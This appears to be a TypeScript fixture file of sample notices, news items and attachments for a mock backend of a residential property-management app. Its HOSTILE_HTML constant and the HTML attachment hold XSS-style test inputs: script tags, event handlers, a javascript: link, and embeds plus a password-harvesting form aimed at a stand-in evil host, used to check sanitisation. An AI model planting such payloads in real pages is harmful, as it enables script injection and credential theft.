// Sample notices, news and notice attachments of the stand-in.

export interface NoticeSample {
  Id: number
  OrgId: number
  Title: string
  /** server date "/Date(ms)/" */
  DateTime: string
  /** plain text in lists, HTML in the details */
  Content?: string
  /** stored picture path, "" when there is none */
  ImageUrl?: string
  /** attachment names under /NoticeFile/, or whole addresses (a foreign host), joined with "*" when sent */
  files?: string[]
  /** read by others than the sample users */
  baseReads?: number
  /** the details answer the empty record */
  emptyDetail?: boolean
  /** marking it read is refused */
  refuseRead?: boolean
}

export interface NewsSample {
  ID: number
  OrgId: number
  Title: string
  /** HTML */
  Content: string
  /** stored picture path, "" when there is none */
  ImageUrl: string
  /** server date "/Date(ms)/"; absent on older samples */
  CREATETIME?: string
  /** the details answer the empty record */
  emptyDetail?: boolean
}

const serverDate = (d: Date) => `/Date(${d.getTime()})/`

/** today (local time of the server) at the given clock time, moved by `days` */
function at(days: number, h: number, m = 0, s = 0): Date {
  const d = new Date()
  d.setHours(h, m, s, 0)
  d.setDate(d.getDate() + days)
  return d
}

/** HTML that must be fitted to the phone's width */
export const FITTING_HTML =
  '<p style="width:300px;color:#c00;">水箱清洗时间：<b>本周六 8:00-17:00</b>。</p>' +
  '<p style=\'width:500px\'>请提前储水。</p><br/>' +
  '<img src="/Upload/sample/news-1.svg" width="1200" height="800" style="border:1px solid #ccc">' +
  '<p>清洗期间如有疑问请联系物业服务中心。<br>电话：0571-88886666</p>'

/** HTML holding what must never run or submit */
export const HOSTILE_HTML =
  '<p>电梯年度检验安排如下。</p>' +
  '<script>window.__noticeHacked = 1</script>' +
  '<img src="/Upload/sample/news-2.svg" onerror="window.__noticeHacked = 2" onload="window.__noticeHacked = 3">' +
  '<a href="javascript:window.__noticeHacked = 4">查看详情</a>' +
  '<iframe src="https://evil.example.invalid/"></iframe>' +
  '<object data="https://evil.example.invalid/x.swf"></object><embed src="https://evil.example.invalid/y">' +
  '<form action="https://evil.example.invalid/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>' +
  '<p style="color:#2f7cf6" onclick="window.__noticeHacked = 5">1 号楼：周一；2 号楼：周二；3 号楼：周三。</p>'

/** a foreign host: the app never fetches from it */
export const FOREIGN_ATTACHMENT = 'https://files.example.invalid/outside.pdf'

export function seedNotices(): NoticeSample[] {
  return [
    {
      Id: 501,
      OrgId: 101,
      Title: '关于本周六小区二次供水水箱清洗的通知',
      DateTime: serverDate(at(0, 9, 0)),
      Content: FITTING_HTML,
      ImageUrl: '/Upload/sample/news-1.svg',
      files: ['water-tank-schedule.pdf', 'site-plan.png', 'notice.html', 'missing-file.pdf', FOREIGN_ATTACHMENT],
      baseReads: 36,
    },
    { Id: 502, OrgId: 101, Title: '地下车库照明改造施工期间请注意绕行', DateTime: serverDate(at(0, 0, 0, 0)), Content: '车库 B1、B2 层照明改造，施工区域请绕行。', ImageUrl: '', baseReads: 12 },
    { Id: 503, OrgId: 101, Title: '端午节假期物业服务中心值班安排', DateTime: serverDate(at(-1, 23, 59, 59)), Content: '假期值班电话：0571-88886666。', ImageUrl: '/Upload/sample/news-3.svg', baseReads: 58, refuseRead: true },
    { Id: 504, OrgId: 101, Title: '五月份消防设施月度检查结果公示', DateTime: serverDate(at(-6, 15, 30)), Content: HOSTILE_HTML, ImageUrl: '', files: ['fire-check.pdf'], baseReads: 7 },
    { Id: 505, OrgId: 103, Title: '（已撤回）临时停水通知', DateTime: serverDate(at(-8, 10, 0)), Content: '', ImageUrl: '', emptyDetail: true },
    { Id: 511, OrgId: 102, Title: '云栖里东门门禁系统升级，今日起刷卡进出', DateTime: serverDate(at(0, 10, 15)), Content: '请业主到物业服务中心登记新卡。', ImageUrl: '', baseReads: 3 },
    { Id: 512, OrgId: 102, Title: '电梯年度检验安排（1-3 号楼）', DateTime: serverDate(at(-1, 14, 0)), Content: '检验期间每部电梯停运约两小时。', ImageUrl: '/Upload/sample/news-2.svg' },
    { Id: 521, OrgId: 103, Title: '锦城中心写字楼空调系统切换为夏季模式', DateTime: serverDate(at(-2, 8, 30)), Content: '空调供冷时间 7:30-19:00。', ImageUrl: '' },
  ]
}

/** notices each sample user has read: user id to notice ids */
export function seedNoticeReads(): Record<string, number[]> {
  return { '9001': [502], '9002': [501, 502] }
}

export function seedNews(): NewsSample[] {
  return [
    {
      ID: 801,
      OrgId: 101,
      Title: '滨江花园邻里节圆满落幕',
      Content: '<p>六月的第一个周末，<strong>滨江花园</strong>中心广场迎来了第三届邻里节。</p>\n<p>百余户业主参与了<em>跳蚤市场</em>、亲子绘画和社区义诊。</p>',
      ImageUrl: '/Upload/sample/news-1.svg',
      CREATETIME: serverDate(at(-1, 18, 30)),
    },
    {
      ID: 802,
      OrgId: 101,
      Title: '垃圾分类督导员上岗',
      Content: '<div><span style="color:#333">每天 7:00-9:00、18:00-20:00</span>，督导员在各投放点<br/>协助业主正确分类。</div>',
      ImageUrl: '',
      CREATETIME: serverDate(at(-3, 9, 0)),
    },
    {
      ID: 803,
      OrgId: 101,
      Title: '园区绿化养护进入夏季模式',
      Content: '<p>修剪、补植与病虫害防治同步进行，施工区域请<a href="#">留意提示牌</a>。</p>',
      ImageUrl: '/Upload/sample/news-2.svg',
      CREATETIME: serverDate(at(-5, 14, 20)),
    },
    {
      ID: 804,
      OrgId: 103,
      Title: '消防演练回顾',
      Content: HOSTILE_HTML,
      ImageUrl: '/Upload/sample/news-3.svg',
      CREATETIME: serverDate(at(-9, 10, 0)),
    },
    { ID: 805, OrgId: 103, Title: '（草稿）社区运动会', Content: '<p\nclass="x">报名即将开始</p>', ImageUrl: '', CREATETIME: serverDate(at(-12, 8, 0)), emptyDetail: true },
    {
      ID: 811,
      OrgId: 102,
      Title: '云栖里新增共享充电桩 24 个',
      Content: '<p>充电桩位于 <b>B2 层</b> C 区，扫码即可使用。</p>',
      ImageUrl: '/Upload/sample/news-3.svg',
      CREATETIME: serverDate(at(-2, 11, 0)),
    },
    {
      ID: 812,
      OrgId: 102,
      Title: '业主议事会第二次会议纪要',
      Content: '<h3>会议议题</h3><ul><li>公共收益使用</li><li>停车管理</li></ul>',
      ImageUrl: '',
      CREATETIME: serverDate(at(-4, 16, 0)),
    },
  ]
}

/** The notice ids a user has read (kept in the reads record). */
export function readBy(reads: Record<string, number[]>, user: unknown): number[] {
  return (reads[String(user ?? '')] ??= [])
}

/** How many have read a notice: others, then the sample users. */
export function readCount(reads: Record<string, number[]>, n: NoticeSample): number {
  return (n.baseReads ?? 0) + Object.values(reads).filter((ids) => ids.includes(n.Id)).length
}

/** The text of HTML for lists and search: tags dropped. */
export function plainText(html: unknown): string {
  return typeof html === 'string' ? html.replace(/<(script|style)\b[^>]*>[\s\S]*?<\/\1>/gi, '').replace(/<[^>]*>/g, '') : ''
}

// --- attachment files ---

const enc = (s: string) => new TextEncoder().encode(s)

/** a one-page PDF with a line of text */
export function pdfBytes(title: string): Uint8Array {
  const text = title.replace(/[()\\]/g, '')
  const stream = `BT /F1 18 Tf 40 760 Td (${text}) Tj ET`
  const objs = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ]
  let out = '%PDF-1.4\n'
  const offsets: number[] = []
  objs.forEach((o, i) => {
    offsets.push(out.length)
    out += `${i + 1} 0 obj\n${o}\nendobj\n`
  })
  const xref = out.length
  out += `xref\n0 ${objs.length + 1}\n0000000000 65535 f \n` + offsets.map((o) => String(o).padStart(10, '0') + ' 00000 n \n').join('')
  out += `trailer\n<< /Size ${objs.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`
  return enc(out)
}

/** a 2x2 PNG */
const PNG = Uint8Array.from(
  atob('iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAIAAAD91JpzAAAAFklEQVR4nGP4z8DAwMDAxMDAwMDAAAANHQEDasKb6QAAAABJRU5ErkJggg=='),
  (c) => c.charCodeAt(0),
)

export interface AttachmentFile {
  type: string
  data: Uint8Array
}

/** The files served under /NoticeFile/<name>; a name not listed answers 404. */
export function attachmentFile(name: string): AttachmentFile | null {
  switch (name) {
    case 'water-tank-schedule.pdf':
      return { type: 'application/pdf', data: pdfBytes('Water tank cleaning schedule') }
    case 'fire-check.pdf':
      return { type: 'application/pdf', data: pdfBytes('Fire equipment check results') }
    case 'site-plan.png':
      return { type: 'image/png', data: PNG }
    case 'notice.html':
      return { type: 'text/html; charset=utf-8', data: enc('<!doctype html><title>notice</title><script>window.__attachmentRan = 1</script><p>HTML attachment</p>') }
    default:
      return null
  }
}
